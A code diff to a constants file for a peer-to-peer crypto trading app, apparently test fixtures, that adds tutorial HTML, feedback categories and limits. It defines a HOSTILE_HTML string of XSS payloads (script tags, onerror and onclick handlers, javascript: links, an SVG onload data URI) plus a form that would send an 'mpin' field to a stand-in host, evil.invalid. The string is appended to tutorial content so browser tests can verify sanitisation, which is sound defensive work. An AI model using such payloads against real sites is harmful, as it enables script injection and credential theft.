@@ -146,19 +146,58 @@ export const CONTACTS: readonly { code: string; name: string }[] = [
   { code: 'Facebook', name: 'https://www.facebook.com/corvane.support' },
 ];
 
+/** Stands in tutorial and announcement HTML for the address under which the server serves its pictures. */
+export const STATIC_BASE = '%STATIC%';
+
+/**
+ * Markup that must never run when the app draws server HTML: a script, event handlers, a javascript: link, a
+ * frame, a form and a data: picture. Each would leave a trace the browser tests look for.
+ */
+export const HOSTILE_HTML =
+  '<script>window.__hostileRan = true; alert("script")</script>' +
+  '<img src="x-missing.png" onerror="window.__hostileRan = true; alert(\'onerror\')">' +
+  '<p onclick="window.__hostileRan = true">Tap <a href="javascript:window.__hostileRan = true; alert(\'link\')">here</a> to win.</p>' +
+  '<iframe src="javascript:alert(\'frame\')"></iframe>' +
+  '<form action="https://evil.invalid/steal"><input name="mpin"></form>' +
+  '<img src="data:image/svg+xml,%3Csvg onload=alert(1)%3E">';
+
 export const TUTORIALS: readonly { code: string; name: string; content: string }[] = [
   {
     code: '1',
     name: 'How to buy CVN',
-    content: '<h3>How to buy CVN</h3><p>Open the Trading Center, choose an advertisement and tap Buy.</p>',
+    content:
+      '<h3>How to buy CVN</h3>' +
+      '<p>Open the <b>Trading Center</b>, choose an advertisement and tap Buy.</p>' +
+      `<p><img src="${STATIC_BASE}/tutorial-buy-1.svg" alt="Trading Center"></p>` +
+      '<p>Pay the seller by GCash or Maya, then upload the screenshot.</p>' +
+      `<p><img src="${STATIC_BASE}/tutorial-buy-2.svg" alt="Upload the proof"></p>` +
+      '<table><tr><th>Step</th><th>Who</th></tr><tr><td>Pay</td><td>Buyer</td></tr><tr><td>Release</td><td>Seller</td></tr></table>' +
+      '<p>Read more in the <a href="https://corvane.example/help/buy">help pages</a>.</p>' +
+      HOSTILE_HTML,
   },
   {
     code: '2',
     name: 'How to sell CVN',
     content:
-      '<h3>How to sell CVN</h3><p>Add a GCash or Maya account, then publish one sell advertisement.</p>',
+      '<h3>How to sell CVN</h3><p>Add a GCash or Maya account, then publish one sell advertisement.</p>' +
+      `<p><img src="${STATIC_BASE}/tutorial-sell-1.svg" alt="Sell advertisement"></p>`,
   },
+  { code: '3', name: 'Security', content: '' },
 ];
+
+/** The feedback categories, in the server's order. */
+export const FEEDBACK_TYPES: readonly { code: string; name: string; sortCode: string }[] = [
+  { code: '1', name: 'Buying and selling', sortCode: '1' },
+  { code: '2', name: 'USDT exchange', sortCode: '2' },
+  { code: '3', name: 'Customer service', sortCode: '3' },
+  { code: '4', name: 'Something else', sortCode: '4' },
+];
+
+/** How many pictures or videos one feedback may carry, and how long its text may be. */
+export const FEEDBACK_LIMITS = { uploads: 5, content: 300 };
+
+/** How many times the home screen may remind a member to bind an e-mail address. */
+export const BIND_EMAIL_ALERT_LIMIT = 3;
 
 export const ORDER_STATUS_NAMES: Record<number, string> = {
   0: 'Cancelled',
